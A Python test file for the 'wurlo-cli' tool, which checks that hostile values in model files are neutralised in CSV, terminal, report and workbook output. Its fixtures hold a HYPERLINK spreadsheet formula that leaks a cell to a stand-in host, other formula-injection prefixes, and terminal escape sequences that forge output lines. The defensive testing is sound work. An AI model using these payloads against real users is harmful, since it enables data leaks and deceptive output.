#!/usr/bin/env python3
"""wurlo-cli on model files whose values were written to turn the output
against its reader, run as a process: spreadsheet formulas in every CSV
table, terminal escapes and forged lines in every text output and in the
report, Windows-1252 bytes without a character, a literal _xHHHH_ in a
workbook, and component files named in Windows-1252.

Usage: cli_hostile_output_test.py WURLO_CLI [TEST_NAME...]   or   --list
"""

import csv
import importlib.util
import io
import sys
import zipfile
from pathlib import Path

sys.dont_write_bytecode = True  # no __pycache__ in the source tree
sys.path.insert(0, str(Path(__file__).resolve().parent.parent / "support"))
from cli_harness import REPO, CliTestCase, main

_spec = importlib.util.spec_from_file_location("make_examples", REPO / "scripts" / "make-examples.py")
make_examples = importlib.util.module_from_spec(_spec)
_spec.loader.exec_module(make_examples)

FORMULAS = {
    "LINK": b'=HYPERLINK("http://example.invalid/?leak="&A1,"click")',
    "PLUS": b"+1+1",
    "MINUS": b"-2+3",
    "AT": b"@SUM(1)",
    "TAB": b"\t=1",
    "NEGATIVE": b"-12.5",  # a plain number stays a number
}
ESCAPES = b"a\x1b]0;owned\x07b\x1b[2Jc\nMATERIAL  :  forged line"
C1_BYTES = b"A\x81\x8d\x8f\x90\x9dB"


def model(kind, values, components=()):
    """A model file whose parameters hold the given bytes (as stored,
    Windows-1252), through placeholders the examples script can encode."""
    placeholders = {name: f"QQ{i}QQ" for i, name in enumerate(values)}
    data = make_examples.typed_model_file(kind, {n: placeholders[n] for n in values}, list(components))
    for name, value in values.items():
        data = data.replace(placeholders[name].encode(), value)
    return data


def csv_rows(data):
    return list(csv.reader(io.StringIO(data.decode("utf-8-sig"), newline="")))


class HostileCase(CliTestCase):
    temp_prefix = "wurlo-hostile-"


class Formulas(HostileCase):
    def setUp(self):
        super().setUp()
        self.vault = self.tmp / "vault"
        self.vault.mkdir()
        (self.vault / "teil.prt.1").write_bytes(model("PART", FORMULAS))
        (self.vault / "top.asm.1").write_bytes(model("ASSEMBLY", FORMULAS, [("TEIL", make_examples.PART)]))
        self.names = [a for n in FORMULAS for a in ("-p", n)]

    def tables(self, raw):
        extra = ["--csv-raw"] if raw else []
        out = self.tmp / "t.csv"
        runs = {
            "--typed --csv": ["--typed", "--no-report", *self.names, "--csv", out, *extra, self.vault / "teil.prt.1"],
            "--values table --csv": ["--values", "table", *self.names, "-o", self.out, "--csv", out, *extra,
                                     self.vault / "teil.prt.1"],
            "--bom --csv": ["--bom", self.vault / "top.asm.1", *self.names, "--csv", out, *extra],
        }
        index = self.tmp / "vault.db"
        code, _, err = self.run_cli("--index", index, "--batch", self.vault)
        self.assertEqual(code, 0, err)
        runs["--index --query --csv"] = ["--index", index, "--query", "PLUS~1", *self.names, "--csv", out, *extra]
        for label, args in runs.items():
            code, _, err = self.run_cli(*args)
            self.assertEqual(code, 0, (label, err))
            yield label, csv_rows(out.read_bytes())

    def test_cells_that_would_run_as_formulas_are_neutralised_in_every_table(self):
        for label, rows in self.tables(raw=False):
            with self.subTest(label):
                header = rows[0]
                for row in rows[1:]:
                    for name, value in FORMULAS.items():
                        if name not in header:
                            continue
                        cell = row[header.index(name)]
                        if cell == "":
                            continue
                        expected = value.decode() if name == "NEGATIVE" else "'" + value.decode()
                        self.assertEqual(cell, expected, (label, name))
                        # No cell of the table begins as a formula.
                    for cell in row:
                        self.assertFalse(cell[:1] in ("=", "+", "@", "\t", "\r"), (label, cell))

    def test_csv_raw_writes_the_bytes(self):
        for label, rows in self.tables(raw=True):
            with self.subTest(label):
                header = rows[0]
                cells = [row[header.index("LINK")] for row in rows[1:] if "LINK" in header]
                self.assertIn(FORMULAS["LINK"].decode(), cells, label)

    def test_csv_raw_without_csv_is_a_usage_error(self):
        code, out, err = self.run_cli("--typed", "--csv-raw", self.vault / "teil.prt.1")
        self.assertEqual((code, out), (2, b""))
        self.assertIn(b"--csv-raw needs --csv", err)


class Escapes(HostileCase):
    def setUp(self):
        super().setUp()
        values = {"BENENNUNG": ESCAPES, "MATERIAL": b"C45"}
        (self.tmp / "teil.prt.1").write_bytes(model("PART", values))
        (self.tmp / "top.asm.1").write_bytes(model("ASSEMBLY", values, [("TEIL", make_examples.PART)]))

    def assert_escaped(self, label, text):
        self.assertNotIn(b"\x1b", text, label)
        self.assertNotIn(b"\x07", text, label)
        self.assertIn(b"a\\x1b]0;owned\\x07b\\x1b[2Jc\\nMATERIAL  :  forged line", text, label)
        lines = text.replace(b"\r\n", b"\n").split(b"\n")
        self.assertFalse(any(line.startswith(b"MATERIAL  :  forged") for line in lines), (label, lines))

    def test_escape_sequences_and_line_feeds_are_text_on_every_terminal_output(self):
        index = self.tmp / "i.db"
        self.assertEqual(self.run_cli("--index", index, "--batch", self.tmp)[0], 0)
        runs = {
            "--typed": ["--typed", "--no-report", "teil.prt.1"],
            "--values table": ["--values", "table", "-p", "BENENNUNG", "-o", self.out, "teil.prt.1"],
            "--bom": ["--bom", "top.asm.1"],
            "--index --query": ["--index", index, "--query", "MATERIAL=C45", "-p", "BENENNUNG"],
        }
        for label, args in runs.items():
            with self.subTest(label):
                code, out, err = self.run_cli(*args)
                self.assertEqual(code, 0, (label, err))
                self.assert_escaped(label, out)

    def test_the_report_keeps_one_line_per_value(self):
        code, _, err = self.run_cli("--values", "table", "-p", "BENENNUNG", "-p", "MATERIAL", "-o", self.out,
                                    "teil.prt.1")
        self.assertEqual(code, 0, err)
        report = (self.out / "teil__Parameter.txt").read_bytes()
        self.assert_escaped("report", report)
        values = [line for line in report.split(b"\r\n") if b"  :  " in line]
        self.assertEqual([line.split(b"  :  ")[0].strip() for line in values], [b"BENENNUNG", b"MATERIAL"])

    def test_json_keeps_the_value_as_it_is(self):
        code, out, _ = self.run_cli("--typed", "--no-report", "--json", "teil.prt.1")
        self.assertEqual(code, 0)
        value = self.json_lines(out)[0]["parameters"][0]["value"]
        self.assertEqual(value, ESCAPES.decode())


class CodePage(HostileCase):
    def test_bytes_without_a_character_are_kept_and_shown(self):
        (self.tmp / "teil.prt.1").write_bytes(model("PART", {"BENENNUNG": C1_BYTES, "ANDERS": b"A\x81B"}))
        code, out, _ = self.run_cli("--typed", "--no-report", "--json", "teil.prt.1")
        self.assertEqual(code, 0)
        values = [p["value"] for p in self.json_lines(out)[0]["parameters"]]
        self.assertEqual(values, ["A\x81\x8d\x8f\x90\x9dB", "A\x81B"])
        code, out, _ = self.run_cli("--typed", "--no-report", "teil.prt.1")
        self.assertIn(b"= A\\u0081\\u008d\\u008f\\u0090\\u009dB\n", out)
        self.assertIn(b"= A\\u0081B\n", out)

    def test_a_literal_escape_in_a_workbook_cell_keeps_its_text(self):
        (self.tmp / "teil.prt.1").write_bytes(model("PART", {"BENENNUNG": b"_x0041_"}))
        code, _, err = self.run_cli("--typed", "--no-report", "--xlsx", "t.xlsx", "teil.prt.1")
        self.assertEqual(code, 0, err)
        with zipfile.ZipFile(self.tmp / "t.xlsx") as z:
            sheet = z.read("xl/worksheets/sheet1.xml")
        self.assertIn(b"<t>_x005F_x0041_</t>", sheet)

    def test_a_component_file_named_in_windows_1252_is_found(self):
        (self.tmp / "top.asm.1").write_bytes(model("ASSEMBLY", {"BENENNUNG": b"Top"},
                                                   [("GEH\u00c4USE", make_examples.PART)]))
        # On Linux the name's bytes are Windows-1252, as a copy from an old
        # share keeps them; on Windows every name is UTF-16 text, where it is
        # the same letters.
        name = "geh\xe4use.prt.1"
        if not self.windows:
            name = name.encode("latin-1").decode("utf-8", "surrogateescape")
        (self.tmp / name).write_bytes(model("PART", {"BENENNUNG": b"Geh\xe4use"}))
        code, out, err = self.run_cli("--bom", "top.asm.1", "--json")
        self.assertEqual(code, 0, err)
        rows = self.json_lines(out)
        self.assertEqual(rows[1]["name"], "GEH\u00c4USE")
        self.assertIsNone(rows[1]["problem"])
        self.assertEqual(rows[1]["parameters"][0]["value"], "Geh\u00e4use")


if __name__ == "__main__":
    main([Formulas, Escapes, CodePage])
